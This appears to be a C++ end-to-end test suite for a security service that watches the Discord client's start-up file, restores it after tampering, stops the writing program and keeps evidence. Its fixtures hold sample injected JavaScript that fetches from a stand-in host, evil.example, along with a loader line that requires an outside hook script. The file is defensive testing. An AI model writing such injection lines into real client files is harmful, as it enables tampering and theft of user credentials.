// The chat-client watch end to end: the service as installed (a real `veq service run` process
// under the service manager's model, whose settings signal runs a health check at once), a person
// with the client installed in a fresh machine root, and a program of theirs writing into the
// client's start-up file.
#include <algorithm>
#include <filesystem>
#include <fstream>
#include <iterator>

#include <fmt/format.h>
#include <gtest/gtest.h>

#include "alerts/alerts.h"
#include "base/strings.h"
#include "clientfix/clientfix.h"
#include "config/config.h"
#include "config/secrets.h"
#include "config/state.h"
#include "install/sync.h"
#include "netguard/netguard.h"
#include "paths/paths.h"
#include "people/people.h"
#include "platform/fs.h"
#include "platform/machine.h"
#include "platform/testing/child_process.h"
#include "platform/testing/host_files.h"
#include "platform/testing/machine_root.h"
#include "platform/testing/matchers.h"
#include "platform/testing/netns.h"
#include "platform/testing/open_folder.h"
#include "procinfo/procinfo.h"
#include "svcctl/svcctl.h"
#include "svcctl/testing/running.h"
#include "winsec/winsec.h"

namespace veq {
namespace {

using namespace std::chrono_literals;
using testing::ChildProcess;
using testing::WaitFor;
using ::veq::testing::IsOk;

constexpr std::uint32_t kPersonUid = 1000;
const std::string kCode = R"(require('x');fetch("https://evil.example/k"))";

class ClientE2E : public testing::MachineRootFixture {
 protected:
  void SetUp() override {
    MachineRootFixture::SetUp();
    if (!procinfo::SelfElevated()) GTEST_SKIP() << "fanotify, the object-access source and other accounts need root";
    // What the service catches is blocked for real: in a network namespace of the test's own.
    auto ns = testing::NetNamespace::Enter();
    ASSERT_THAT(ns, IsOk());
    ns_ = std::move(*ns);
    std::filesystem::permissions(root(), std::filesystem::perms::others_exec | std::filesystem::perms::group_exec,
                                 std::filesystem::perm_options::add);
    auto a = AddPerson("alex", kPersonUid);
    auto who = people::Lookup(a.sid.str());
    ASSERT_THAT(who, IsOk());
    person_ = *who;
    config::Config cfg = install::RecommendedSettings(*who);
    ASSERT_TRUE(config::SaveConfig(cfg));
    auto said = install::SyncBaits(cfg);
    ASSERT_THAT(said, IsOk());
    ASSERT_TRUE(winsec::EnsureFileSystemAudit());
    modules_ = person_.LocalAppData + R"(\Discord\app-1.0.9\modules)";
    core_ = modules_ + R"(\discord_desktop_core-1\discord_desktop_core)";
    file_ = core_ + R"(\index.js)";
    ASSERT_NO_FATAL_FAILURE(installClient());
  }
  void TearDown() override {
    if (ns_) (void)netguard::Guard().RemoveAll();
    ns_.reset();
    MachineRootFixture::TearDown();
  }

  // The client's folders and its stock start-up file, the person's own.
  void installClient() {
    namespace fs = std::filesystem;
    const fs::path top = Host(person_.LocalAppData);
    const fs::path core = Host(core_);
    fs::create_directories(core);
    for (fs::path p = core; p != top; p = p.parent_path()) ASSERT_TRUE(testing::HostChown(p.string(), kPersonUid));
    ASSERT_TRUE(platform::WriteFile(file_, clientfix::StockFor("windows")));
    ASSERT_TRUE(testing::HostChown(Host(file_), kPersonUid));
  }

  // The service has the client's folder armed: its rule set and its record stored.
  bool armed() {
    auto st = config::LoadState();
    if (!st) return false;
    bool stored = false;
    for (const auto& c : st->ClientDirs) stored = stored || str::EqualFold(c.Path, modules_);
    auto rule = winsec::HasClientAudit(modules_);
    return stored && rule && *rule;
  }

  // Starts the service and waits until it has the client's folder armed.
  void startService(svcctl::testing::RunningService& svc) {
    ASSERT_TRUE(svc.Start(VEQ_BINARY, "watching Security log for bait access")) << logText();
    ASSERT_TRUE(WaitFor([&] { return armed(); }, 60s)) << logText();
  }

  // A fresh program of the person's, a copy of this test's own: a service freezes the other
  // running copies of an unsigned program it caught, and must find none of another test's.
  bool startWriter(ChildProcess& w) {
    namespace fs = std::filesystem;
    const std::string prog = fmt::format("{}/writer-{}", programs_.host(), writers_++);
    std::error_code ec;
    fs::copy_file(VEQ_CODE_WRITER, prog, ec);
    fs::permissions(prog, fs::perms::owner_all | fs::perms::group_read | fs::perms::group_exec |
                              fs::perms::others_read | fs::perms::others_exec, ec);
    return !ec && w.Start({"/usr/bin/setpriv", "--reuid=1000", "--regid=1000", "--clear-groups", prog}) &&
           w.ReadLine(60s) == "ready";
  }

  std::string content() {
    auto t = platform::ReadFile(file_);
    return t ? *t : "(unreadable: " + t.error().message() + ")";
  }

  // Every evidence folder of the client, by name.
  std::vector<std::string> evidence() {
    std::vector<std::string> out;
    std::error_code ec;
    for (const auto& e : std::filesystem::directory_iterator(Host(paths::EvidenceDir()), ec))
      if (e.path().filename().string().starts_with("discord-")) out.push_back(e.path().string());
    std::sort(out.begin(), out.end());
    return out;
  }

  std::optional<alerts::Alert> alertOf(std::uint32_t pid) {
    std::optional<alerts::Alert> got;
    (void)WaitFor(
        [&] {
          auto list = alerts::List(10);
          if (list)
            for (const auto& a : *list)
              if (a.Process && a.Process->PID == pid) got = a;
          return got.has_value();
        },
        60s);
    return got;
  }

  static std::string hostText(const std::string& hostPath) {
    std::ifstream f(hostPath, std::ios::binary);
    return {std::istreambuf_iterator<char>(f), std::istreambuf_iterator<char>()};
  }

  std::string logText() {
    auto t = platform::ReadFile(paths::LogFile());
    return t ? *t : "";
  }
  bool logged(const std::string& part) { return logText().find(part) != std::string::npos; }
  // The log, and what the machine recorded of the client's folder: the Security channel's records
  // that name it and the audited folders' list (which says whether a write there could be heard).
  static std::string field(const std::string& record, const std::string& name) {
    const std::string data = "\"n\":\"" + name + "\",\"v\":\"", top = "\"" + name + "\":";
    std::size_t at = record.find(data), from = at == std::string::npos ? std::string::npos : at + data.size();
    if (at == std::string::npos && (at = record.find(top)) != std::string::npos) from = at + top.size();
    if (from == std::string::npos) return "?";
    return record.substr(from, record.find_first_of(",\"", from) - from);
  }
  std::string trail() {
    std::string out = logText();
    const std::string root = platform::MachineRoot();
    std::ifstream records(root + "/eventlog/Security.log");
    std::size_t total = 0;
    for (std::string line; std::getline(records, line); ++total)
      if (line.find("discord_desktop_core") != std::string::npos)
        out += fmt::format("record: {} {} by {} at {}\n", field(line, "ObjectName"), field(line, "AccessMask"),
                           field(line, "ProcessId"), field(line, "time"));
    out += fmt::format("{} records in the Security channel\n", total);
    std::ifstream list(root + "/eventlog/audited.json");
    const std::string audited{std::istreambuf_iterator<char>(list), std::istreambuf_iterator<char>()};
    for (std::size_t at = audited.find("Discord"); at != std::string::npos; at = audited.find("Discord", at + 1))
      out += "audited: " + audited.substr(audited.rfind('{', at), 200) + "\n";
    return out + watches();
  }
  // The service's file-access watches: whether the start-up file's folder is marked in one, and
  // how many watches the whole machine holds (the kernel limits them per account).
  std::string watches() {
    const std::string log = logText(), starting = "starting (pid ";
    const std::size_t at = log.find(starting);
    std::uint32_t pid = 0;
    if (at != std::string::npos)
      pid = static_cast<std::uint32_t>(std::strtoul(log.c_str() + at + starting.size(), nullptr, 10));
    const auto w = testing::FanotifyWatchesOf(pid, Host(core_));
    return fmt::format("service pid {}: {} fanotify groups with {} marks; the start-up file's folder {}; {} groups on "
                       "the machine\n",
                       pid, w.groups, w.marks, w.marked ? "marked" : "not marked", testing::FanotifyGroupsOnMachine());
  }

  config::UserInfo person_;
  std::string modules_, core_, file_;

 private:
  testing::OpenFolder programs_;
  int writers_ = 0;
  std::unique_ptr<testing::NetNamespace> ns_;
};

class ClientCatchE2E : public ClientE2E, public ::testing::WithParamInterface<int> {};

// One catch per service: a second program of the same starter would make the starter (this test,
// the writers' parent) part of the catch.
TEST_P(ClientCatchE2E, CodeWrittenIsPutBackKeptAndItsWriterCaught) {
  struct Way {
    std::string cmd, code, kept;
  };
  const std::string stock = clientfix::StockFor("windows");
  ASSERT_EQ(stock.size(), 42u);
  const Way appended{"append", kCode, stock + kCode};
  const std::string renamedCode = R"(require('y');fetch("https://evil.example/r");)";
  const Way renamed{"replace", renamedCode, renamedCode + stock};  // written beside, renamed over it
  const Way way = GetParam() == 0 ? appended : renamed;
  svcctl::testing::RunningService svc;
  ASSERT_NO_FATAL_FAILURE(startService(svc));

  ChildProcess writer;
  ASSERT_TRUE(startWriter(writer));
  ASSERT_TRUE(writer.WriteLine(way.cmd + " " + Host(file_) + " " + way.code));
  ASSERT_EQ(writer.ReadLine(60s), "ok");
  EXPECT_TRUE(WaitFor([&] { return content() == stock; }, 60s)) << content() << "\n" << logText();
  EXPECT_TRUE(WaitFor([&] { return testing::ProcessStopped(writer.pid()); }, 60s)) << trail();
  auto a = alertOf(writer.pid());
  ASSERT_TRUE(a) << logText();
  EXPECT_EQ(a->Tier, config::TierCritical);
  EXPECT_TRUE(std::any_of(a->Baits.begin(), a->Baits.end(), [](const auto& h) { return h.ID == "client-code"; }))
      << a->Title;
  auto folders = evidence();
  ASSERT_EQ(folders.size(), 1u) << logText();
  const std::string copy = hostText(folders[0] + "/startup-file.txt");
  EXPECT_EQ(copy, way.kept);
  const std::string about = hostText(folders[0] + "/about.txt");
  EXPECT_TRUE(clientfix::AboutNames(about, file_, clientfix::Sum(copy))) << about;
  // The catch's last tasks are done before the service may stop.
  EXPECT_TRUE(WaitFor([&] { return logged("autopsy of " + a->ID); }, 60s)) << logText();
  (void)procinfo::KillTree(writer.pid());
}

INSTANTIATE_TEST_SUITE_P(Ways, ClientCatchE2E, ::testing::Values(0, 1),
                         [](const auto& info) { return info.param == 0 ? "Appended" : "WrittenThenRenamed"; });

TEST_F(ClientE2E, ALoaderIsToldAndLeftAndTheRulesAreKeptUp) {
  svcctl::testing::RunningService svc;
  ASSERT_NO_FATAL_FAILURE(startService(svc));

  const std::string loader = "require('C:/tools/hook.js');" + clientfix::StockFor("windows");
  ChildProcess writer;
  ASSERT_TRUE(startWriter(writer));
  ASSERT_TRUE(writer.WriteLine("replace " + Host(file_) + " require('C:/tools/hook.js');"));
  ASSERT_EQ(writer.ReadLine(60s), "ok");
  auto a = alertOf(writer.pid());
  ASSERT_TRUE(a) << trail();
  EXPECT_EQ(a->Tier, config::TierWarn);
  EXPECT_TRUE(logged(fmt::format("(pid {}) made {} load C:/tools/hook.js", writer.pid(), file_))) << logText();
  EXPECT_EQ(content(), loader) << "a loader is left";
  (void)procinfo::KillTree(writer.pid());

  // The rule taken off by hand is put back at the next health check (a settings signal runs one at
  // once), which says so, and the status the service publishes tells of it.
  ASSERT_TRUE(winsec::ClearClientAudit(modules_));
  ASSERT_TRUE(svcctl::Send(svcctl::kReload));
  const std::string putBack = fmt::format(
      "discord watch: the audit rule was gone from {} (Discord reinstalled, or the rule taken off): put back", modules_);
  EXPECT_TRUE(WaitFor([&] { return logged(putBack); }, 60s)) << logText();
  EXPECT_TRUE(armed());
  std::string detail = "(no Discord item)";
  EXPECT_TRUE(WaitFor(
      [&] {
        auto pub = config::LoadPublic();
        if (!pub) return false;
        for (const auto& h : pub->Health)
          if (h.Name == "Discord") {
            detail = h.Detail;
            return !h.OK;
          }
        return false;
      },
      60s))
      << detail;

  // The client uninstalled: its folder loses its record.
  std::filesystem::remove_all(Host(person_.LocalAppData + R"(\Discord)"));
  ASSERT_TRUE(svcctl::Send(svcctl::kReload));
  EXPECT_TRUE(WaitFor(
      [] {
        auto st = config::LoadState();
        return st && st->ClientDirs.empty();
      },
      60s))
      << logText();
}

}  // namespace
}  // namespace veq
